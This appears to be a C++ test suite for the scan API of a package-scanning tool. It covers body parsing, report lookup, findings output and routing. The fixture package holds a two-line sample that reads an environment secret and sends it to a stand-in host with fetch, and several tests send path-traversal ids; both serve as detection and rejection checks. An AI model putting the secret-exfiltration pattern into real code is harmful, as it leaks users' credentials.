/*
 * Exercises the scan API over real sockets: a fixture writes a small package whose two lines read
 * the environment and fetch a URL, starts a server on a free port with its reports in the
 * temporary directory, and tests send raw HTTP/1.1 requests and compare status, headers and body
 * text. One test feeds the first-value body reader directly, through a reader that yields one byte
 * per call and counts what it gave out. The fixed statuses, risk 85 and findings positions all
 * follow from that package file.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>

#include "api/body.h"
#include "api/server.h"
#include "support/http_util.h"
#include "support/temp_dir.h"

namespace quenlatch::api {
namespace {

using testing::Get;
using testing::RawExchange;
using testing::RawResponse;
using testing::TempDir;

// Content-Length comes from the body's size, and Connection: close lets the exchange end when the
// server closes.
RawResponse post(int port, const std::string& path, const std::string& body) {
  return RawExchange(port, "POST " + path + " HTTP/1.1\r\nHost: x\r\nContent-Length: " +
                               std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
}

class APITest : public ::testing::Test {
 protected:
  void SetUp() override {
    pkg_ = tmp_.Write("pkg/index.js", "const k = process.env.KEY;\nfetch('https://x.example/' + k);\n");
    // Port 0 would mean the default port here, so take a free one.
    server_ = Server::New({.port = testing::FreePort(), .reportsDir = tmp_ / "reports", .workers = 2});
    server_->ListenAndServeAsync();
    // Read only after ListenAndServeAsync, once the server has bound.
    port_ = server_->boundPort();
  }
  TempDir tmp_;
  std::string pkg_;
  std::unique_ptr<Server> server_;
  int port_ = 0;
};

// Zero fields get 9090, the default reports path and 4 workers, while the negative port and worker
// count are kept as given.
TEST(APIConfig, DefaultsReplaceOnlyZeroValues) {
  auto s = Server::New({});
  EXPECT_EQ(s->config().port, 9090);
  EXPECT_EQ(s->config().reportsDir, ".quenlatch/reports");
  EXPECT_EQ(s->config().workers, 4);
  auto n = Server::New({.port = -1, .workers = -2});
  EXPECT_EQ(n->config().port, -1);
  EXPECT_EQ(n->config().workers, -2);
}

TEST_F(APITest, RequestBodies) {
  struct Row {
    std::string body;
    int status;
    std::string answer;  // prefix
  };
  // Non-objects and a wrongly typed path are invalid, while null, {} and an empty path lack a
  // path. The key matches in any case, text after the first value is ignored, and a missing
  // directory still scans. 2 << 20 is 2 MiB, twice the 1 MiB bound, but "{]" is already malformed,
  // and the last row's value ends before its filler.
  const std::vector<Row> rows = {
      {"", 400, "invalid request body\n"},
      {"{", 400, "invalid request body\n"},
      {"null", 400, "path is required\n"},
      {"{}", 400, "path is required\n"},
      {R"({"path": 5})", 400, "invalid request body\n"},
      {"[]", 400, "invalid request body\n"},
      {R"({"path": ""})", 400, "path is required\n"},
      {R"({"PATH": ")" + tmp_ / "pkg" + R"("} trailing {garbage)", 200, R"({"report_id":")"},
      {R"({"path": ")" + tmp_ / "missing" + R"("})", 200, R"({"report_id":")"},
      // Bounded: no complete value within 1 MiB is too large, unless it is
      // already malformed; what follows a complete value is never read.
      {R"({"path": ")" + std::string(2 << 20, 'x') + R"("})", 413, "request body too large\n"},
      {std::string(2 << 20, ' '), 413, "request body too large\n"},
      {"{]" + std::string(2 << 20, ' '), 400, "invalid request body\n"},
      {R"({"path": ")" + tmp_ / "pkg" + R"("})" + std::string(2 << 20, 'x'), 200, R"({"report_id":")"},
  };
  for (const Row& row : rows) {
    RawResponse r = post(port_, "/scan", row.body);
    EXPECT_EQ(r.status, row.status) << row.body;
    EXPECT_EQ(r.body.substr(0, row.answer.size()), row.answer) << row.body << " -> " << r.body;
    // Only refusals are checked for their plain-text type.
    if (row.status == 400) {
      EXPECT_EQ(r.headers.Get("Content-Type"), "text/plain; charset=utf-8");
    }
  }
  // A path that does not exist yields a SAFE report with risk 0 and no signals, not an error.
  RawResponse missing = post(port_, "/scan", R"({"path": ")" + tmp_ / "missing" + R"("})");
  EXPECT_NE(missing.body.find(R"("risk":0,"status":"SAFE","signals":[],"summary":"No threats detected"})"),
            std::string::npos);
}

// Hands out the body one byte per read, and counts what was taken.
class Trickle final : public io::Reader {
 public:
  explicit Trickle(std::string text) : text_(std::move(text)) {}
  // Yields nothing at the end or for a zero-length buffer, otherwise exactly one byte, so taken_
  // shows precisely where the reader stopped.
  Result<size_t> Read(char* buf, size_t n) override {
    if (taken_ == text_.size() || n == 0) return size_t{0};
    buf[0] = text_[taken_++];
    return size_t{1};
  }
  size_t taken() const { return taken_; }

 private:
  std::string text_;
  size_t taken_ = 0;
};

TEST(APIBody, StopsRightAfterTheFirstValue) {
  const struct {
    std::string body;
    size_t taken;  // bytes read; the value's own, plus one delimiter for a bare scalar
    bool ok;
  } cases[] = {
      {R"({"path": "a}\"]"} {"path": "b"})", 17, true},
      {R"( [1, [2, {"x": "]"}]] tail)", 21, true},
      {R"("str\"ing" tail)", 10, true},
      {"null tail", 5, true},
      {"12", 2, true},
      {"} tail", 1, false},
      {"{\"path\": tru}", 13, false},
  };
  // In the first case the count is 17: braces, a bracket and an escaped quote inside the string do
  // not end the object, and its own closing brace is byte 17. "12" needs no delimiter because
  // input ends there.
  for (const auto& c : cases) {
    Trickle body(c.body);
    detail::FirstValue v = detail::ReadFirstValue(body);
    EXPECT_EQ(body.taken(), c.taken) << c.body;
    EXPECT_EQ(v.value.ok(), c.ok) << c.body;
    EXPECT_FALSE(v.tooLarge);
  }
  // A megabyte handed out a byte at a time is read once through.
  Trickle big(R"({"path": ")" + std::string(detail::kMaxBody - 20, 'p') + R"("})");
  EXPECT_TRUE(detail::ReadFirstValue(big).value.ok());
}

TEST_F(APITest, ScannedReportIsServedByIDByteForByte) {
  RawResponse scan = post(port_, "/scan", R"({"path": ")" + tmp_ / "pkg" + R"("})");
  ASSERT_EQ(scan.status, 200);
  EXPECT_EQ(scan.headers.Get("Content-Type"), "application/json");
  ASSERT_EQ(scan.body.back(), '\n');
  EXPECT_EQ(scan.body.find('\n'), scan.body.size() - 1);
  // The body starts with the 14 characters {"report_id":" and the id is the 36 characters after
  // them.
  const std::string id = scan.body.substr(14, 36);
  RawResponse got = Get(port_, "/report/" + id);
  EXPECT_EQ(got.status, 200);
  EXPECT_EQ(got.body, scan.body);
  // HEAD answers 200 like GET but sends no body.
  RawResponse head =
      RawExchange(port_, "HEAD /report/" + id + " HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n");
  EXPECT_EQ(head.status, 200);
  EXPECT_EQ(head.body, "");

  RawResponse install = post(port_, "/scan-install", R"({"path": ")" + tmp_ / "pkg" + R"("})");
  EXPECT_EQ(install.status, 200);
  EXPECT_EQ(install.body.rfind(R"({"action":"BLOCKED","report_id":")", 0), 0u) << install.body;
  // The last 12 bytes are ,"risk":85} plus the newline.
  EXPECT_EQ(install.body.substr(install.body.size() - 12), R"(,"risk":85})"
                                                           "\n");
}

TEST_F(APITest, FindingsAreSavedBesideTheReportAndServed) {
  RawResponse scan = post(port_, "/scan", R"({"path": ")" + tmp_ / "pkg" + R"("})");
  ASSERT_EQ(scan.status, 200);
  const std::string id = scan.body.substr(14, 36);
  RawResponse got = Get(port_, "/report/" + id + "/findings");
  EXPECT_EQ(got.status, 200);
  EXPECT_EQ(got.headers.Get("Content-Type"), "application/json");
  EXPECT_EQ(got.body,
            R"({"report_id":")" + id +
                R"(","findings":[)"
                R"({"rule":"EnvAccess","message":"accesses environment variables","severity":30,)"
                R"("file":"index.js","line":1,"column":11,"excerpt":"const k = process.env.KEY;"},)"
                R"({"rule":"NetworkAccess","message":"makes external network requests","severity":30,)"
                R"("file":"index.js","line":2,"column":1,"excerpt":"fetch('https://x.example/' + k);"},)"
                R"({"rule":"NetworkAccess","message":"makes external network requests","severity":30,)"
                R"("file":"index.js","line":2,"column":8,"excerpt":"fetch('https://x.example/' + k);"}],)"
                R"("findings_omitted":0})"
                "\n");
  EXPECT_TRUE(std::filesystem::exists(tmp_ / ("reports/findings/" + id + ".json")));
  // An unknown id and an encoded slash both get 404 with the findings message.
  for (const char* bad : {"nope", "..%2Freports"}) {
    RawResponse r = Get(port_, std::string("/report/") + bad + "/findings");
    EXPECT_EQ(r.status, 404) << bad;
    EXPECT_EQ(r.body, "findings not found\n");
  }
}

TEST_F(APITest, ReportLookupsAndRouterAnswers) {
  // A report outside the reports directory, one without .json, and a named pipe called fifo.json
  // must all stay unreachable, as must ids carrying an encoded slash, backslash, colon, NUL,
  // newline or escape byte.
  tmp_.Write("secret.json", R"({"report_id": "secret"})");
  tmp_.Write("reports/plain", R"({"report_id": "plain"})");
  ASSERT_EQ(::mkfifo((tmp_ / "reports/fifo.json").c_str(), 0644), 0);
  for (const char* id :
       {"nope", "..%2Fsecret", "..%5Csecret", "a%3Ab", "plain%00", "plain%0A", "pl%1Bain", "fifo"}) {
    RawResponse r = RawExchange(
        port_, std::string("GET /report/") + id + " HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n", 10);
    EXPECT_EQ(r.status, 404) << id;
    EXPECT_EQ(r.body, "report not found\n") << id;
  }
  // A known path with the wrong method gets 405 and an Allow header listing the methods the route
  // accepts.
  RawResponse getScan = Get(port_, "/scan");
  EXPECT_EQ(getScan.status, 405);
  EXPECT_EQ(getScan.headers.Get("Allow"), "POST");
  RawResponse postReport = post(port_, "/report/x", "");
  EXPECT_EQ(postReport.status, 405);
  EXPECT_EQ(postReport.headers.Get("Allow"), "GET, HEAD");
  RawResponse root = Get(port_, "/");
  EXPECT_EQ(root.status, 404);
  EXPECT_EQ(root.body, "404 page not found\n");
}

TEST_F(APITest, UnwritableReportsDirectoryStillAnswers) {
  // The fixture's server is dropped first; the new one takes a fresh port.
  server_.reset();
  // A regular file where a parent directory should be makes the reports directory impossible to
  // create.
  tmp_.Write("blocked", "a file where the directory should be");
  server_ = Server::New({.port = testing::FreePort(), .reportsDir = tmp_ / "blocked/reports"});
  server_->ListenAndServeAsync();
  port_ = server_->boundPort();
  ::testing::internal::CaptureStderr();
  RawResponse scan = post(port_, "/scan", R"({"path": ")" + tmp_ / "pkg" + R"("})");
  const std::string log = ::testing::internal::GetCapturedStderr();
  ASSERT_EQ(scan.status, 200);
  // The failed save is logged on stderr; the scan still answers 200, but the report cannot be
  // fetched afterwards.
  EXPECT_NE(log.find("api: save report: save: "), std::string::npos) << log;
  EXPECT_EQ(Get(port_, "/report/" + scan.body.substr(14, 36)).status, 404);
}

}  // namespace
}  // namespace quenlatch::api
